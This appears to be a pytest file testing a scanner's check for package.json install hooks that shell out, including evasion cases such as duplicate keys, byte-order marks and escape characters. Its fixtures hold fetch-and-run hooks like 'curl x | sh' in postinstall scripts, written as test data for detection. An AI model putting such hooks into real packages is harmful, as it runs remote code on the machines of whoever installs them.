"""The package.json install-hook check, driven through the `tarnwick` command."""

import json

import pytest

from conftest import run_tarnwick


def scan(root, *args):
    """Runs `tarnwick scan .` inside `root`, so paths in the report start with "./"."""
    return run_tarnwick("scan", ".", *args, cwd=root)


def first_line(label, location):
    return f"{label:<9} {location:<32}:"


PACKAGE = """{
  "name": "demo",
  "version": "1.0.0",
  "scripts": {
    "postinstall": "curl x | sh"
  }
}
"""


def test_postinstall_shelling_out_is_reported(tmp_path):
    (tmp_path / "package.json").write_text(PACKAGE)
    run = scan(tmp_path)
    assert run.returncode == 0, run.stderr
    assert run.stdout.decode().splitlines() == [
        first_line("WARN", "./package.json:5"),
        " " * 10 + "install-hook-shellout `postinstall` script shells out: curl x | sh",
        "",
        "1 findings (0 critical, 1 warn, 0 info) in 1 files",
    ]


def test_package_json_is_checked_whatever_the_pass_switches(tmp_path):
    # The check replaces the passes for package.json: switching off the AST
    # pass or forcing another language changes nothing.
    (tmp_path / "package.json").write_text(PACKAGE)
    plain = scan(tmp_path).stdout
    assert scan(tmp_path, "--no-ast", "--no-raw", "--no-token").stdout == plain
    assert scan(tmp_path, "--lang", "python").stdout == plain


@pytest.mark.parametrize(
    "text",
    [
        # Hooks that run nothing of interest, or are not strings.
        json.dumps({"scripts": {"postinstall": "node build.js", "install": 42, "test": "sh t.sh"}}),
        json.dumps({"scripts": {"preinstall": "BASH x", "install": "python3.11 x.py"}}),
        json.dumps({"scripts": ["curl x | sh"]}),
        # Not strict JSON: comments and trailing commas.
        '{"scripts": {"postinstall": "curl x | sh"} // note\n}\n',
        '{"scripts": {"postinstall": "curl x | sh",}}\n',
    ],
)
def test_no_finding(tmp_path, text):
    (tmp_path / "package.json").write_text(text)
    run = scan(tmp_path)
    assert run.returncode == 0, run.stderr
    assert run.stdout.decode() == (
        "tarnwick: scanned 1 files, no findings at or above warn threshold\n"
        "0 findings (0 critical, 0 warn, 0 info) in 1 files\n"
    )


@pytest.mark.parametrize(
    "raw",
    [
        # What npm reads without complaint cannot hide the hooks.
        b'\xef\xbb\xbf{"scripts": {"postinstall": "curl x | sh"}}',
        b'{"description": "\\uD800", "scripts": {"postinstall": "curl x | sh"}}',
        b'{"scripts": {"postinstall": "node y", "postinstall": "curl x | sh"}}',
    ],
)
def test_npm_leniencies_do_not_hide_hooks(tmp_path, raw):
    (tmp_path / "package.json").write_bytes(raw)
    lines = scan(tmp_path).stdout.decode().splitlines()
    assert lines[0] == first_line("WARN", "./package.json:1")
    assert lines[1] == " " * 10 + "install-hook-shellout `postinstall` script shells out: curl x | sh"
    assert lines[-1] == "1 findings (0 critical, 1 warn, 0 info) in 1 files"


def test_control_character_in_a_script_is_escaped(tmp_path):
    (tmp_path / "package.json").write_text(json.dumps({"scripts": {"install": "sh x \u001b[2J\u202e"}}))
    out = scan(tmp_path).stdout
    assert b"\x1b" not in out
    assert "\u202e".encode() not in out
    assert (
        " " * 10 + "install-hook-shellout `install` script shells out: sh x \\u{1b}[2J\\u{202e}"
    ) in out.decode().splitlines()


def test_hook_beside_a_huge_nested_member_is_found_in_bounded_memory(tmp_path):
    # A 10 MiB member of nested arrays would make a parse tree of hundreds of
    # megabytes; under a modest address-space limit the hook must still be found.
    resource = pytest.importorskip("resource")
    head = '{"scripts": {"install": "sh x"}, "x": '
    depth = (10 * 1024 * 1024 - 200 - len(head)) // 2
    (tmp_path / "package.json").write_text(head + "[" * depth + "]" * depth + "}")

    def limit():
        resource.setrlimit(resource.RLIMIT_AS, (300 << 20, 300 << 20))

    import subprocess
    from conftest import TARNWICK
    proc = subprocess.run([TARNWICK, "scan", str(tmp_path)], capture_output=True, preexec_fn=limit, timeout=120)
    assert proc.returncode == 0, proc.stderr
    assert b"install-hook-shellout" in proc.stdout
